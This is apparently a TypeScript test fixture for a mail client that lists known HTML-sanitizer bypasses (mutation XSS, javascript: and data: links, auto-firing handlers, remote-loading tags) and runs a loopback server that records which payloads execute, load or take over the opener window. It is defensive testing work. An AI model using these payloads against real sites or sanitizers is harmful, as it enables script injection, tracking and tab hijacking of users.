/*
 * Supplies letter fragments and a loopback HTTP server that shows what they manage to do. The
 * server has to be started first, since its port goes into the addresses; then fill() turns the
 * placeholders of a fragment into a script call or an address carrying a test id. A script that
 * runs posts its id to the top window, where the /top page collects it, while a fetched address
 * lands in the server's request log under /r/ and that id. A fragment that did nothing therefore
 * leaves both records without its id.
 */
import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

// Hostile letters, and the attacker's server they try to reach: shared by the tests of the letter
// page and of the letter view.

/**
 * Known ways past HTML cleaners, shown in Chromium. In a payload "$JS" is script that reports to
 * the top page when it runs and "$R" an address on the attacker's server.
 */
export const corpus: string[] = [
  '<script>$JS</script>',
  '<img src=x onerror=$JS>',
  '<svg onload=$JS>',
  '<svg><script>$JS</script></svg>',
  '<svg><script href="data:text/javascript,$JS"></script></svg>',
  // raw text and mutation tricks
  '<noscript><p title="</noscript><img src=x onerror=$JS>"></noscript>',
  '<template><img src=x onerror=$JS></template><template><style></template><img src=x onerror=$JS></style></template>',
  '<math><mtext><table><mglyph><style><img src=x onerror=$JS>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=$JS&gt;">',
  '<svg></p><style><a id="</style><img src=1 onerror=$JS>">',
  '<svg><style><img src=x onerror=$JS></style></svg>',
  '<svg><style>&lt;img src=x onerror=$JS&gt;</style></svg>',
  '<svg><foreignObject><img src=x onerror=$JS></foreignObject></svg>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=$JS>',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=$JS src=1>">',
  '<style><img src=x onerror=$JS></style>',
  '<style></style ><img src=x onerror=$JS></style>',
  '<style></styl><img src=x onerror=$JS></style>',
  '<title><img src=x onerror=$JS></title>',
  '<title></title><img src=x onerror=$JS>',
  '<textarea><img src=x onerror=$JS></textarea>',
  '<textarea></textarea><img src=x onerror=$JS>',
  '<xmp><p title="</xmp><img src=x onerror=$JS>"></xmp>',
  '<xmp></xmp><img src=x onerror=$JS>',
  '<plaintext><img src=x onerror=$JS>',
  '<noembed><p title="</noembed><img src=x onerror=$JS>">',
  '<noframes><p title="</noframes><img src=x onerror=$JS>">',
  '<iframe><p title="</iframe><img src=x onerror=$JS>">',
  '<select><style><img src=x onerror=$JS></style></select>',
  '<table><style><img src=x onerror=$JS></style></table>',
  // comments and CDATA
  '<!--<img src="--><img src=x onerror=$JS//">',
  '<!--><img src=x onerror=$JS>-->',
  '<!---><img src=x onerror=$JS>-->',
  '<!-- --!><img src=x onerror=$JS>-->',
  '<!-- -- ><img src=x onerror=$JS> -->',
  '<!--a--!-><img src=x onerror=$JS>-->',
  '<! <img src=x onerror=$JS>>',
  '<?xml <img src=x onerror=$JS>?>',
  '</ <img src=x onerror=$JS>>',
  '<svg><![CDATA[><img src=x onerror=$JS>]]></svg>',
  '<svg><![CDATA[</svg><img src=x onerror=$JS>]]>',
  '<![CDATA[<img src=x onerror=$JS>]]>',
  // attribute quoting
  '<img src="x"onerror=$JS>',
  '<img src=x onerror\t=\t$JS>',
  '<img/src=x/onerror=$JS>',
  '<img src=`x` onerror=$JS>',
  '<img src="`" onerror=$JS>',
  '<img """><script>$JS</script>">',
  '<img src=x =onerror=$JS onerror=$JS>',
  '<img src=x onerror=$JS//',
  '<a title=\'<img src=x onerror=$JS>\'>x</a>',
  '<img src=x onError=$JS>',
  '<img src=x ONERROR=$JS>',
  '<img src=x o\u0000nerror=$JS>',
  '<img src=x onerror="&#x24;" onerror=$JS>',
  '<div title="a&quot; onmouseover=$JS">x</div>',
  // handlers that fire by themselves
  '<details open ontoggle=$JS>',
  '<body onload=$JS>',
  '<input autofocus onfocus=$JS>',
  '<x contenteditable autofocus onfocus=$JS>x</x>',
  '<marquee onstart=$JS>x</marquee>',
  '<video><source onerror=$JS></video>',
  '<svg><animate onbegin=$JS attributeName=x dur=1s>',
  '<svg><set attributeName=onmouseover to=$JS />',
  '<svg><animate attributeName=onload values=$JS />',
  '<style>@keyframes k{}</style><div style="animation-name:k" onanimationstart=$JS></div>',
  // script addresses that run without a click
  '<iframe src="javascript:$JS"></iframe>',
  '<iframe srcdoc="<script>$JS</script>"></iframe>',
  '<iframe srcdoc="&lt;script&gt;$JS&lt;/script&gt;"></iframe>',
  '<frameset><frame src="javascript:$JS"></frameset>',
  '<object data="javascript:$JS"></object>',
  '<object data="data:text/html,<script>$JS</script>"></object>',
  '<embed src="data:text/html,<script>$JS</script>">',
  '<embed src="javascript:$JS">',
  '<meta http-equiv="refresh" content="0;url=javascript:$JS">',
  '<meta http-equiv="refresh" content="0;url=data:text/html,<script>$JS</script>">',
  '<base href="javascript:$JS//"><img src="x">',
  '<svg><use href="data:image/svg+xml,<svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'><image href=\'1\' onerror=\'$JS\'/></svg>#x"/></svg>',
  '<img src="javascript:$JS">',
  '<div style="background:url(javascript:$JS)">x</div>',
  '<div style="width:expression($JS)">x</div>',
  '<style>@import "javascript:$JS";</style>',
  '<link rel=import href="data:text/html,<script>$JS</script>">',
  '<portal src="data:text/html,<script>$JS</script>"></portal>',
  '<fencedframe src="data:text/html,<script>$JS</script>"></fencedframe>',
];

/** Addresses the user clicks: checked in the DOM the browser built, not by clicking. */
export const links: string[] = [
  '<a href="javascript:$JS">x</a>',
  '<a href="JaVaScRiPt:$JS">x</a>',
  '<a href="jav&#x09;ascript:$JS">x</a>',
  '<a href="jav&#9ascript:$JS">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$JS">x</a>',
  '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A$JS">x</a>',
  '<a href="javascript&colon;$JS">x</a>',
  '<a href="java&Tab;script:$JS">x</a>',
  '<a href="java&NewLine;script:$JS">x</a>',
  '<a href=" &#14; javascript:$JS">x</a>',
  '<a href="\u0001javascript:$JS">x</a>',
  '<a href="javascript\u0000:$JS">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html,<script>$JS</script>">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="data:image/svg+xml,<svg onload=$JS>">x</a>',
  '<svg><a href="javascript:$JS"><text y="20">x</text></a></svg>',
  '<svg><a xlink:href="javascript:$JS"><text y="20">x</text></a></svg>',
  '<svg><a><animate attributeName=href values="javascript:$JS" /><text y="20">x</text></a></svg>',
  '<svg><a><set attributeName=href to="javascript:$JS" /><text y="20">x</text></a></svg>',
  '<svg><a><animate attributeName=href from="javascript:$JS" to="javascript:$JS" /><text y="20">x</text></a></svg>',
  '<math href="javascript:$JS">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:$JS">x</maction></math>',
  '<form action="javascript:$JS"><button>x</button></form>',
  '<button formaction="javascript:$JS">x</button>',
  '<form><input type=submit formaction="javascript:$JS"></form>',
  '<map name=m><area href="javascript:$JS" shape=rect coords=0,0,9,9></map>',
  '<a href="x:y" ping="javascript:$JS">x</a>',
  '<img usemap="javascript:$JS">',
];

/** What reaches the network when the letter is only looked at. */
export const loads: string[] = [
  '<img src="$R/img">',
  '<img src="//127.0.0.1:$PORT/r/$ID/pr">',
  '<img srcset="$R/srcset 1x">',
  '<picture><source srcset="$R/source"><img></picture>',
  '<table background="$R/background"><tr><td>x</td></tr></table>',
  '<body background="$R/body">',
  '<video poster="$R/poster"></video>',
  '<video src="$R/video" autoplay></video>',
  '<audio src="$R/audio" autoplay></audio>',
  '<video><source src="$R/vsource"></video>',
  '<video><track src="$R/track" default></video>',
  '<input type=image src="$R/input">',
  '<div style="background:url($R/style-bg)">x</div>',
  '<div style="background-image:image-set(\'$R/image-set\' 1x)">x</div>',
  '<div style="cursor:url($R/cursor),auto">x</div>',
  '<ul style="list-style-image:url($R/list)"><li>x</li></ul>',
  '<div style="behavior:url($R/behavior)">x</div>',
  '<div style="-moz-binding:url($R/binding)">x</div>',
  '<div style="filter:url($R/filter#f)">x</div>',
  '<div style="clip-path:url($R/clip#c)">x</div>',
  '<div style="mask:url($R/mask)">x</div>',
  '<style>@import "$R/import";</style>',
  '<style>@import url($R/import-url);</style>',
  '<style>@font-face{font-family:f;src:url($R/font)}p{font-family:f}</style><p>x</p>',
  '<style>body{background:url($R/sheet-bg)}</style>',
  '<style><!-- @import "$R/commented"; --></style>',
  '<link rel=stylesheet href="$R/link-css">',
  '<link rel=import href="$R/link-import">',
  '<link rel=prefetch href="$R/prefetch">',
  '<link rel=preload as=image href="$R/preload-img">',
  '<link rel=preload as=script href="$R/preload-script">',
  '<link rel=preload as=fetch href="$R/preload-fetch">',
  '<link rel=modulepreload href="$R/modulepreload">',
  '<link rel=preconnect href="$R/preconnect">',
  '<link rel=dns-prefetch href="$R/dns">',
  '<link rel=prerender href="$R/prerender">',
  '<link rel=icon href="$R/icon">',
  '<link rel=manifest href="$R/manifest">',
  '<svg><use href="$R/use#a"/></svg>',
  '<svg><image href="$R/svg-image"/></svg>',
  '<svg><image xlink:href="$R/svg-ximage"/></svg>',
  '<svg><filter id=f><feImage href="$R/feimage"/></filter><rect filter="url(#f)" width=9 height=9 /></svg>',
  '<svg><script href="$R/svg-script"></script></svg>',
  '<script src="$R/script"></script>',
  '<iframe src="$R/iframe"></iframe>',
  '<frameset><frame src="$R/frame"></frameset>',
  '<object data="$R/object"></object>',
  '<embed src="$R/embed">',
  '<meta http-equiv="refresh" content="0;url=$R/refresh">',
  '<base href="$R/base/"><img src="x.png">',
  '<portal src="$R/portal"></portal>',
  '<fencedframe src="$R/fencedframe"></fencedframe>',
  '<form action="$R/form"><input name=a autofocus value=1></form>',
];

/** Records every request and connection it receives; serves pictures, and pages for the popups. */
export class AttackServer {
  /**
   * Log in order of arrival, one entry for each request whatever its path. The path keeps the
   * query string, as it is the raw request target. The dest field holds the browser's
   * Sec-Fetch-Dest header, such as "image" or "iframe", and is an empty string when the header was
   * not sent, so it tells which kind of element caused the load.
   */
  readonly requests: { path: string; dest: string; method: string; referer?: string }[] = [];
  /**
   * Counts TCP connections rather than requests, and the two need not agree. A preconnect hint
   * opens a connection without asking for a path, so it shows here and leaves the request log as
   * it was, while several requests over one kept-alive connection count once.
   */
  connections = 0;
  /**
   * Null until start() creates the server, hence the optional calls on it further down.
   */
  private server: Server | null = null;
  /**
   * Zero until start() has finished; an address built earlier would carry port 0 and lead nowhere.
   */
  port = 0;

  /**
   * Resolves once the server listens and its port is known. Await it before calling base() or
   * fill(), because both read the port at the moment of the call and put it into plain text that
   * is not updated later.
   */
  async start(): Promise<void> {
    // Decoded once per start and sent as the body of each picture answer below.
    const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');
    this.server = createServer((req: IncomingMessage, res) => {
      const path = req.url ?? '';
      // Logged before the path is looked at, so pages, pictures and unknown paths all leave an
      // entry. The request is recorded even if the browser later rejects or drops the answer.
      this.requests.push({ path, dest: String(req.headers['sec-fetch-dest'] ?? ''), method: req.method ?? '', referer: req.headers.referer });
      // The page meant to be the top window. Each message it receives is turned into a string and
      // appended to window.hits: a payload filled with id 7 posts the number 7, which is read back
      // as "7". The sender's origin is not checked, so messages from sandboxed frames count as
      // well.
      if (path === '/top') {
        res.writeHead(200, { 'Content-Type': 'text/html' });
        res.end('<!doctype html><title>top</title><script>window.hits=[];addEventListener("message",(e)=>hits.push(String(e.data)))</script>');
      } else if (path === '/opener') {
        // A page a letter's link opens: it tries to take over the window that showed the letter.
        res.writeHead(200, { 'Content-Type': 'text/html' });
        // Built per request, when this.port already holds the real number. The title is set before
        // the two navigations, so a test can read from it whether the opened page had an opener.
        // Each navigation has its own try: with a null opener, or one whose top may not be
        // navigated, the first throws, and a shared try would skip the second. A navigation that
        // succeeds appears in the log as a request for /pwned.
        res.end(
          `<!doctype html><title>opened</title><script>document.title = opener ? 'has-opener' : 'no-opener';` +
            `try { opener.top.location = 'http://127.0.0.1:${this.port}/pwned'; } catch (e) {}` +
            `try { opener.location = 'http://127.0.0.1:${this.port}/pwned'; } catch (e) {}</script>`,
        );
      } else {
        // The answer for any other path, whatever was asked for, be it a style sheet, a script or
        // a frame. That is enough because the log entry is what counts, and a picture element gets
        // a real image instead of an error.
        res.writeHead(200, { 'Content-Type': 'image/png' });
        res.end(png);
      }
    });
    // Fires when the socket is accepted, before any request is parsed, which is what lets a
    // connection without a request be counted.
    this.server.on('connection', () => {
      this.connections++;
    });
    await new Promise<void>((resolve) => this.server?.listen(0, '127.0.0.1', resolve));
    // For a TCP server that is listening, address() returns an object with the port; the cast
    // rules out the string form, which belongs to pipes, and null.
    this.port = (this.server.address() as AddressInfo).port;
  }

  base(): string {
    return `http://127.0.0.1:${this.port}`;
  }

  /** Requests other than the top page's own. */
  letterRequests(): { path: string; dest: string; method: string; referer?: string }[] {
    // The path /top must match exactly, while the favicon is matched by its beginning, since
    // browsers ask for it on their own. Requests for /opener and /pwned stay in the result, and so
    // does any path under /r/. The result is a new array, but its entries are the same objects as
    // in the log.
    return this.requests.filter((r) => r.path !== '/top' && !r.path.startsWith('/favicon'));
  }

  /**
   * Expects a started server, as only the server's own close callback ends the wait.
   */
  async close(): Promise<void> {
    // Open sockets are cut first because close() waits for existing connections to end, and a
    // browser may hold a kept-alive one for a long time. Both calls run in the same turn, so no
    // new connection is accepted between them.
    this.server?.closeAllConnections();
    await new Promise<void>((resolve) => this.server?.close(() => resolve()));
  }
}

export function fill(html: string, id: number, server: AttackServer): string {
  return html
    .replace(/\$JS/g, `top.postMessage(${id},'*')`)
    .replace(/\$R/g, `${server.base()}/r/${id}`)
    .replace(/\$PORT/g, String(server.port))
    .replace(/\$ID/g, String(id));
}
